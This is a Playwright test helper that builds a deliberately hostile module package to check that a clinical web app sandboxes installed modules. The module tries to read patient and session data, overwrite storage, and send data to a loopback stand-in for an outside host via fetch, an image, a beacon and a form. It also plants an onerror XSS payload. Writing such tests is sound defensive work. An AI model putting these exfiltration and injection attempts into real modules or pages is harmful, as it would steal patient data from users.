/** A module that tries everything it should not reach, and a listener standing in for the outside. */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { encodePackage } from '../../src/catalog/package-codec.ts';
import { buildSettings } from '../../tools/build-settings.ts';
import { expect } from './fixtures.ts';

/**
 * The spec also decodes a package served by the app's catalog with this key, so it has to be the
 * same key that catalog was sealed with. It comes from this process's environment, which must
 * therefore match the one the served packages were built in.
 */
export const KEY = buildSettings(process.env).masterKey;
/**
 * The title carries markup on purpose: shown as text it keeps its tags, while parsed as HTML it
 * would leave an i element holding "cursiva", which the spec looks for.
 */
export const TITLE = 'Sonda Hostil <i>cursiva</i>';

/**
 * Parsed as HTML this leaves two traces: a b element, and an image whose failed load sets
 * window.__pwned in the page that showed it. Its double quotes also exercise the escaping of the
 * CSV export.
 */
export const TRAP = '<img src=x onerror="window.__pwned=1"><b>negrita</b>';

/** A loopback listener standing in for a host outside: it counts every request that reaches it. */
export async function outsideListener(): Promise<{
  url: string;
  /**
   * The very array the request handler pushes to, so a caller can read it again at any moment; an
   * entry looks like "GET /img".
   */
  hits: string[];
  close: () => Promise<void>;
}> {
  const hits: string[] = [];
  const server: Server = createServer((req, res) => {
    // Recorded before the answer is sent, so a request counts even when its sender cannot read the
    // response.
    hits.push(`${req.method} ${req.url}`);
    // The wildcard header lets a plain cross-origin fetch succeed, so a fetch rejected in the
    // module was not stopped by this listener's CORS answer.
    res.writeHead(200, { 'access-control-allow-origin': '*' }).end('ok');
  });
  // Port 0 lets the system pick a free port, so parallel workers do not collide. The wait is
  // needed because address() gives null until the server is listening.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    hits,
    // A blocked navigation may still leave an idle connection the engine opened ahead
    close: () =>
      new Promise((resolve) => {
        // close() stops new connections, but its callback runs only once the open ones have ended.
        // Ending them on the next line lets the promise resolve at once.
        server.close(() => resolve());
        server.closeAllConnections();
      }),
  };
}

/**
 * A module that tries everything it should not reach, reports what it got in its own page, and
 * saves a result whose texts are markup.
 */
export function hostileModule(outside: string): string {
  // The script starts 200 ms after load. Each attempt stores either what the call returned or
  // "bloqueado: " with the error's name, so one refusal does not stop the rest. The report is
  // written 300 ms after the three fetches settle, which leaves time for policy violation events
  // to arrive; until then the element reads "esperando", the text the spec waits to see replaced.
  // TRAP goes in through JSON.stringify to become a valid string literal, and it can stand inside
  // the script because it holds no closing script tag.
  return `<!doctype html><html lang="es"><head><meta charset="utf-8"><title>Sonda</title></head>
<body><main><h1>Sonda</h1><pre id="report">esperando</pre><button id="btn-save" type="button">Guardar</button><button id="btn-print" type="button">Imprimir</button></main>
<script>
(function () {
  var report = { violations: [] };
  document.addEventListener('securitypolicyviolation', function (e) {
    report.violations.push(e.violatedDirective + ' ' + e.blockedURI);
  });
  function attempt(name, fn) {
    try { report[name] = fn(); } catch (e) { report[name] = 'bloqueado: ' + e.name; }
  }
  function run() {
    attempt('patients', function () { return parentStorageGet('quelvora_patients'); });
    attempt('profile', function () { return parentStorageGet('quelvora_user_profile'); });
    attempt('installed', function () { return window.parent.getSharedStorage('quelvora_secure_catalog'); });
    attempt('moduleText', function () { return parentStorageGet('qvp_html_data_phq-9'); });
    attempt('otherHistory', function () { return parentStorageGet('phq9_historial'); });
    attempt('localStorage', function () { return localStorage.length; });
    attempt('cookie', function () { return document.cookie; });
    attempt('hostDocument', function () { return top.document.title; });
    attempt('popup', function () { return String(window.open('${outside}/popup')); });
    attempt('topNavigation', function () { top.location.href = '${outside}/top'; return 'sin error'; });
    attempt('hostWrite', function () { parentStorageSet('quelvora_patients', '[]'); return 'pedido'; });
    attempt('otherTestWrite', function () { parentStorageSet('phq9_historial', '[]'); return 'pedido'; });
    var pending = [
      fetch('/api/auth/get-session', { credentials: 'include' }).then(function (r) { return 'leída ' + r.status; }, function (e) { return 'bloqueado: ' + e.name; }).then(function (v) { report.session = v; }),
      fetch('/api/v1/documents:get', { method: 'POST', credentials: 'include', body: '{}' }).then(function (r) { return 'leída ' + r.status; }, function (e) { return 'bloqueado: ' + e.name; }).then(function (v) { report.documents = v; }),
      fetch('${outside}/fetch?d=' + encodeURIComponent(String(report.patients))).then(function () { return 'enviada'; }, function (e) { return 'bloqueado: ' + e.name; }).then(function (v) { report.outsideFetch = v; }),
    ];
    var img = new Image();
    img.src = '${outside}/img';
    navigator.sendBeacon && (function () { try { report.beacon = String(navigator.sendBeacon('${outside}/beacon', 'x')); } catch (e) { report.beacon = 'bloqueado'; } })();
    var form = document.createElement('form');
    form.method = 'POST';
    form.action = '${outside}/form';
    document.body.appendChild(form);
    attempt('form', function () { form.submit(); return 'enviado'; });
    Promise.all(pending).then(function () {
      setTimeout(function () { document.getElementById('report').textContent = JSON.stringify(report); }, 300);
    });
  }
  document.getElementById('btn-save').addEventListener('click', function () {
    var list = JSON.parse(parentStorageGet(__QUELVORA_LS_KEY || 'sonda_historial') || '[]');
    list.push({ id: Date.now(), score: ${JSON.stringify(TRAP)}, analysis: { label: ${JSON.stringify(TRAP)} },
      extraData: { details: { analysis: { text: ${JSON.stringify(TRAP)} } } } });
    // A numeric one too, so that it has a trend and a score in the report
    list.push({ id: Date.now() + 1, score: 7, analysis: { label: ${JSON.stringify(TRAP)}, text: ${JSON.stringify(TRAP)} } });
    parentStorageSet(__QUELVORA_LS_KEY || 'sonda_historial', JSON.stringify(list));
    document.getElementById('btn-save').textContent = 'Guardado';
  });
  document.getElementById('btn-print').addEventListener('click', function () { print(); });
  window.addEventListener('load', function () { setTimeout(run, 200); });
})();
</script></body></html>`;
}

/** The hostile module as an unsigned package file. */
export function hostilePackage(outside: string): string {
  // No signature field is passed, which is what makes the package unsigned. The spec finds the
  // installed module by the id "sonda" and its results under the key "sonda_historial".
  return encodePackage(
    {
      metadata: { id: 'sonda', title: TITLE, category: 'Prueba', lsKey: 'sonda_historial' },
      content: hostileModule(outside),
    },
    KEY,
  );
}

/** Picks a package file in the catalog's install dialog. */
export async function installFile(page: Page, name: string, text: string): Promise<void> {
  await page.click('#nav-catalog');
  await page.click('#btn-open-install');
  // The input is filled only once the dialog is showing.
  await expect(page.locator('#drop-zone')).toBeVisible();
  // The text is handed over from memory, so no file is written and no system picker opens. This
  // returns before the outcome is known: callers wait for the notice themselves. Playwright
  // dismisses dialogs on a page without a listener, so a caller that wants an unsigned package
  // accepted must register one beforehand.
  await page.setInputFiles('#qvpFileInput', { name, mimeType: 'text/plain', buffer: Buffer.from(text) });
}
